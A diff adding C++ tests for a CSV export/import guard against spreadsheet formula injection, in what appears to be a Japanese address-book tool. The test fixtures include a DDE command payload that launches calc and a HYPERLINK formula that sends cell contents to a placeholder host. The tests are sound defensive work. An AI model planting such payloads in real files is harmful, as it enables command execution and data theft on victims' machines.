@@ -125,6 +125,109 @@ TEST_F(CsvImportTest, ExportThenImportGivesTheSameEntriesInEitherEncoding) {
   }
 }
 
+// What a spreadsheet would run is written after an apostrophe, and the import takes
+// exactly one away where the export put one, whatever the field held.
+TEST(CsvFormulaGuardTest, FieldsThatWouldBeFormulasGetAnApostropheThatTheImportTakesAway) {
+  const struct {
+    std::u16string kept, written;
+  } cases[] = {
+      {u"=cmd|'/C calc'!A0", u"'=cmd|'/C calc'!A0"},
+      {u"+81", u"'+81"},
+      {u"-5度で保管", u"'-5度で保管"},
+      {u"@SUM(1+1)", u"'@SUM(1+1)"},
+      {u"\t字下げ", u"'\t字下げ"},
+      {u"\r\n二行目から", u"'\r\n二行目から"},
+      {u"＝１＋１", u"'＝１＋１"},
+      {u"＋", u"'＋"},
+      {u"－５", u"'－５"},
+      {u"＠ホーム", u"'＠ホーム"},
+      // Apostrophes already before a formula character: one more, so the import gives them back.
+      {u"'=A1", u"''=A1"},
+      {u"''＋1", u"'''＋1"},
+      // Nothing a spreadsheet runs: written as it is.
+      {u"", u""},
+      {u"'", u"'"},
+      {u"''", u"''"},
+      {u"'引用'", u"'引用'"},
+      {u"a=b", u"a=b"},
+      {u" =1", u" =1"},
+      {u"\n改行", u"\n改行"},
+      {u"・", u"・"},
+      {u"ー", u"ー"},
+  };
+  for (const auto& field : cases) {
+    std::u16string written = field.kept;
+    AddFormulaGuard(written);
+    EXPECT_EQ(written, field.written) << Show(field.kept);
+    EXPECT_EQ(WithoutFormulaGuard(written), field.kept) << Show(field.written);
+    EXPECT_FALSE(OpensFormula(written)) << Show(written);
+  }
+}
+
+TEST_F(CsvImportTest, ExportedFormulasAreTextInTheFileAndTheSameEntriesOnImport) {
+  std::vector<BookEntry> entries = {Entry(u"=cmd|'/C calc'!A0", u"03-3211-4567"), Entry(u"鈴木", u"06-6345-1234")};
+  entries[0].company = u"=HYPERLINK(\"http://example.invalid/\"&C2&D2,\"詳細\")";
+  entries[0].note = u"@SUM(1+1)*cmd|' /C calc'!A0";
+  entries[0].item_name = u"-20度で保管";
+  entries[0].address = u"東京都千代田区\r\n＋丸の内\r\n－１";
+  // The longest note the import takes, guarded one character longer in the file.
+  entries[1].note = u"'=" + std::u16string(kMostNoteCharacters - 2, u'あ');
+  for (CsvEncoding encoding : {CsvEncoding::Cp932, CsvEncoding::Utf8WithBom}) {
+    const CsvWriting writing = WriteBookCsv(entries, encoding);
+    ASSERT_TRUE(writing.ok()) << Show(writing.refused->reason);
+    const CsvDocument document = ReadCsv(writing.bytes);
+    ASSERT_EQ(document.records.size(), 3u);
+    const std::vector<std::u16string>& first = document.records[1].fields;
+    ASSERT_EQ(first.size(), ExportColumns().size());
+    // 氏名, 会社名・部署, 郵便番号, 電話番号, 住所1, 住所2, 住所3, 品名, …, メモ
+    EXPECT_EQ(first[0], u"'=cmd|'/C calc'!A0");
+    EXPECT_EQ(first[1], u"'" + entries[0].company);
+    EXPECT_EQ(first[2], u"100-0005");
+    EXPECT_EQ(first[5], u"'＋丸の内");
+    EXPECT_EQ(first[6], u"'－１");
+    EXPECT_EQ(first[7], u"'-20度で保管");
+    EXPECT_EQ(first.back(), u"'@SUM(1+1)*cmd|' /C calc'!A0");
+    EXPECT_EQ(document.records[2].fields.back(), u"'" + entries[1].note);
+    for (const CsvRecord& record : document.records)
+      for (const std::u16string& field : record.fields) EXPECT_FALSE(OpensFormula(field)) << Show(field);
+
+    const ImportPlan plan = PlanImport(document, form);
+    ASSERT_TRUE(plan.ready()) << (plan.bad.empty() ? "" : Show(plan.bad[0].reason));
+    EXPECT_EQ(plan.entries, entries);
+    EXPECT_EQ(plan.formula_fields, 0u);  // guarded, nothing in the file is a formula
+  }
+}
+
+TEST_F(CsvImportTest, ThePlanListsTheFieldsASpreadsheetWouldTakeForFormulas) {
+  const ImportPlan plan = Plan(
+      u"氏名,郵便番号,電話番号,住所1,FAX,メモ\r\n"
+      u"=1+1,100-0005,03-3211-4567,東京都,-1,'=守られている\r\n"  // the FAX column is not kept
+      u"鈴木,100-0005,03-3211-4567,＠東京都,,\"\n@二行目\"\r\n"   // a formula only after a line break is none
+      u"佐藤,12-345,03-3211-4567,東京都,,\"+" +
+      std::u16string(100, u'長') + u"\"\r\n");  // a bad row's formulas are listed too
+  const struct {
+    std::size_t line;
+    std::u16string column, text;
+  } expected[] = {
+      {2, u"氏名", u"=1+1"},
+      {3, u"住所1", u"＠東京都"},
+      {5, u"メモ", u"+" + std::u16string(59, u'長')},
+  };
+  ASSERT_EQ(plan.formulas.size(), std::size(expected));
+  EXPECT_EQ(plan.formula_fields, std::size(expected));
+  for (std::size_t i = 0; i < plan.formulas.size(); ++i) {
+    EXPECT_EQ(plan.formulas[i].line, expected[i].line) << i;
+    EXPECT_EQ(plan.formulas[i].column, expected[i].column) << i;
+    EXPECT_EQ(plan.formulas[i].text, expected[i].text) << i;
+  }
+  ASSERT_EQ(plan.entries.size(), 2u);
+  EXPECT_EQ(plan.entries[0].name, u"=1+1");
+  EXPECT_EQ(plan.entries[0].note, u"=守られている");
+  EXPECT_EQ(plan.entries[1].address, u"＠東京都");
+  ASSERT_EQ(plan.bad.size(), 1u);
+  EXPECT_EQ(plan.bad[0].line, 5u);
+}
+
 TEST_F(CsvImportTest, ExportRefusesACharacterItsEncodingCannotHoldNamingRowAndColumn) {
   std::vector<BookEntry> entries = {Entry(u"山田", u"03-3211-4567"), Entry(u"鈴木", u"06-6345-1234")};
   entries[1].note = u"9時\u301C12時";  // WAVE DASH: code page 932 would turn it into U+FF5E
